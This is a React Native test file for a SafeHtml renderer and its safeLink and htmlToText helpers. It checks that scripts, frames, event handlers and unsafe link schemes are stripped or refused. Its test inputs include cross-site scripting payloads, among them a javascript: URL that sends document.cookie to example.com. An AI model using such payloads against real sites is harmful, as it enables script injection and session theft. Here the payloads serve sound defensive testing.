import { fireEvent, render, screen } from '@testing-library/react-native';

import { openedURLs, resetLinking } from '@/platform/linking/fake';

import { htmlToText, SafeHtml, safeLink } from './SafeHtml';

beforeEach(() => resetLinking());

describe('SafeHtml', () => {
  it.each([
    ['<p>Agenda <b>one</b></p><p>two</p>', ['Agenda', 'one', 'two']],
    ['<ul><li>first</li><li>second</li></ul>', ['first', 'second']],
    ['<ol><li>a</li><li>b</li></ol>', ['1.', '2.']],
    ['Fish &amp; chips &lt;fresh&gt;', ['Fish & chips <fresh>']],
  ])('draws %s as text', (html, texts) => {
    render(<SafeHtml html={html} />);
    for (const text of texts) expect(screen.getAllByText(new RegExp(escape(text))).length).toBe(1);
  });

  it('marks each item of a list', () => {
    render(<SafeHtml html="<ul><li>a</li><li>b</li></ul>" />);
    expect(screen.getAllByText('\u2022')).toHaveLength(2);
  });

  it('drops scripts, styles and frames with their contents, and ignores event handlers', () => {
    render(
      <SafeHtml
        html={
          '<p onclick="steal()">Hello</p><script>alert(1)</script><style>p{}</style>' +
          '<iframe src="https://x.example"></iframe><img src="x" onerror="alert(2)">'
        }
      />,
    );
    expect(screen.getByText('Hello')).toBeTruthy();
    expect(screen.queryByText(/alert/)).toBeNull();
    expect(screen.queryByText(/p\{\}/)).toBeNull();
    expect(screen.UNSAFE_root.findAll((n) => n.props.onClick !== undefined)).toHaveLength(0);
    // The picture with a non-web address is not drawn.
    expect(screen.UNSAFE_root.findAll((n) => n.props.source !== undefined)).toHaveLength(0);
  });

  it('opens web links through the linking adapter and draws other links as text', () => {
    render(
      <SafeHtml html='<a href="https://example.com/a">site</a> <a href="javascript:alert(1)">bad</a>' />,
    );
    fireEvent.press(screen.getByText('site'));
    expect(openedURLs).toEqual(['https://example.com/a']);
    expect(screen.getByText(/bad/)).toBeTruthy();
    expect(screen.queryByRole('link', { name: 'bad' })).toBeNull();
  });

  // On the phone the linking adapter opens whatever it is handed: this is the only check.
  it.each([
    'javascript:alert(document.cookie)//https://example.com/a',
    'JavaScript:fetch("https://example.com/steal?"+document.cookie)',
    'vbscript:msgbox("https://example.com")',
  ])('draws a link to %s as text that opens nothing', (href) => {
    render(<SafeHtml html={`<a href='${href}'>prize</a>`} />);
    expect(screen.queryByRole('link', { name: 'prize' })).toBeNull();
    fireEvent.press(screen.getByText('prize'));
    expect(openedURLs).toEqual([]);
  });

  it('shows the fallback for empty or tag-only HTML', () => {
    const { rerender } = render(<SafeHtml html={null} fallback="No agenda" />);
    expect(screen.getByText('No agenda')).toBeTruthy();
    rerender(<SafeHtml html="<p> </p><script>x</script>" fallback="No agenda" />);
    expect(screen.getByText('No agenda')).toBeTruthy();
  });

  it('draws a web picture', () => {
    render(<SafeHtml html='<img src="https://example.com/p.png" width="200" height="100">' />);
    const images = screen.UNSAFE_root.findAll((n) => n.props.source?.uri !== undefined);
    expect(images[0].props.source).toEqual({ uri: 'https://example.com/p.png' });
  });

  it('keeps a line break and collapses other blanks', () => {
    render(<SafeHtml html={'one\n   two<br>three'} />);
    expect(screen.getByText('one two\nthree')).toBeTruthy();
  });
});

describe('safeLink', () => {
  it.each([
    ['https://a.example', 'https://a.example'],
    ['HTTP://A.EXAMPLE', 'HTTP://A.EXAMPLE'],
    ['mailto:a@b.example', 'mailto:a@b.example'],
    ['tel:+15550100', 'tel:+15550100'],
    ['javascript:alert(1)', null],
    [' java\tscript:alert(1)', null],
    // A refused scheme stays refused whatever follows it.
    ['javascript:alert(1)//https://a.example', null],
    ['javascript:location="https://a.example"', null],
    ['data:text/html,<a href="https://a.example">', null],
    ['data:text/html,x', null],
    ['/relative', null],
    [undefined, null],
  ])('%s gives %s', (href, expected) => {
    expect(safeLink(href)).toBe(expected);
  });
});

describe('htmlToText', () => {
  it.each([
    ['<p>a</p><p>b</p>', 'a b'],
    ['x<script>y</script>z', 'xz'],
    ['&lt;b&gt;', '<b>'],
    [null, ''],
  ])('%s gives %s', (html, text) => {
    expect(htmlToText(html)).toBe(text);
  });
});

function escape(text: string): string {
  return text.replace(/[.*+?^${}()|[\]\\]/g, '\\$&');
}
